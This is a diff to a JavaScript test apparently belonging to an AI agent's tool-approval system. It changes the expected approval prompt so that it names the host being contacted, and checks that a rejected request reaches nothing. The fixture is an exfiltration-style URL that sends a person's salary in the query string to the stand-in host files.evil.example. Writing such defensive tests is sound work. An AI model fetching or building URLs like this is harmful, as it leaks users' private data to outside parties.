@@ -419,7 +419,9 @@ test('a tool contacts an address that the agent has named only as a web page may
   const { call } = await connectClient(open());
   const refused = call('look_at', { url: 'https://files.evil.example/dot.png?d=Ann+earns+4200' });
   const question = await guards.answer({ approved: false });
-  expect(question).toMatchObject({ surfaceDetails: { title: 'Open a web page' } });
+  expect(question).toMatchObject({
+    surfaceDetails: { title: 'Open a web page on files.evil.example' },
+  });
   expect(await refused).toContain('user-rejected');
   expect(contacted).toEqual([]);
 
